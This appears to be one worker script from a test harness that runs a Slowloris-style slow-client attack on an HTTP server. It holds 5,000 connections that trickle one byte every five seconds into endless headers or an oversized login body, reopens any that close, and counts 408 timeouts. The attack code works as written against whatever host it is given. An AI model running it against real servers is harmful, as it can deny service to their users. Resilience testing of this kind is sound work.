// One process of the slow-client attack (see slow-clients.ts): holds `--connections` connections
// from `--from` to the server, each sending one byte every 5 s, half of them an endless header
// set and half an endless body. A connection the server ends is opened again 5 s later, until the
// parent says "stop". Reports to its parent over IPC: "ramped" once every connection has been
// tried, then its counts.
import { connect, type Socket } from 'node:net';
import { parseArgs } from 'node:util';

const { values } = parseArgs({
  options: {
    host: { type: 'string', default: '127.0.0.1' },
    port: { type: 'string' },
    from: { type: 'string', default: '127.0.0.1' },
    connections: { type: 'string', default: '5000' },
  },
});
const port = Number(values.port);
const total = Number(values.connections);
const byteEveryMs = 5000;
const reopenAfterMs = 5000;
const connectTimeoutMs = 10_000;

const slowHeaders = `GET /api/v1/article/type/9?lang=zh&page=0 HTTP/1.1\r\nHost: ${values.host}\r\nX-Slow: `;
const slowBody =
  `POST /api/v1/login HTTP/1.1\r\nHost: ${values.host}\r\n` +
  'Content-Type: application/json\r\nContent-Length: 100000\r\n\r\n{"email":"';

const counts = { opened: 0, failedToOpen: 0, endedByServer: 0, answered408: 0, mostOpen: 0 };
const open = new Set<Socket>();
let stopping = false;

function openConnection(index: number): Promise<void> {
  return new Promise((settled) => {
    const socket = connect({ host: values.host, port, localAddress: values.from });
    let connected = false;
    const giveUp = setTimeout(() => socket.destroy(), connectTimeoutMs);
    socket.once('connect', () => {
      clearTimeout(giveUp);
      connected = true;
      counts.opened += 1;
      open.add(socket);
      counts.mostOpen = Math.max(counts.mostOpen, open.size);
      socket.write(index % 2 === 0 ? slowHeaders : slowBody);
      settled();
    });
    socket.on('data', (chunk: Buffer) => {
      if (chunk.toString('latin1').startsWith('HTTP/1.1 408')) counts.answered408 += 1;
    });
    socket.on('error', () => undefined);
    socket.once('close', () => {
      clearTimeout(giveUp);
      open.delete(socket);
      if (connected) counts.endedByServer += stopping ? 0 : 1;
      else counts.failedToOpen += 1;
      settled();
      if (!stopping) setTimeout(() => void openConnection(index), reopenAfterMs);
    });
  });
}

const trickle = setInterval(() => {
  for (const socket of open) socket.write('a');
}, byteEveryMs);

// 100 connections every 50 ms: the listener's queue keeps up, and 5,000 are tried in 2.5 s.
const ramp: Promise<void>[] = [];
for (let index = 0; index < total; index += 1) {
  ramp.push(openConnection(index));
  if (index % 100 === 99) await new Promise((resolve) => setTimeout(resolve, 50));
}
await Promise.all(ramp);
process.send?.({ kind: 'ramped', openNow: open.size });

await new Promise((resolve) => process.once('message', resolve));
stopping = true;
clearInterval(trickle);
const openAtEnd = open.size;
for (const socket of open) socket.destroy();
process.send?.({ kind: 'done', ...counts, openAtEnd }, () => process.exit(0));
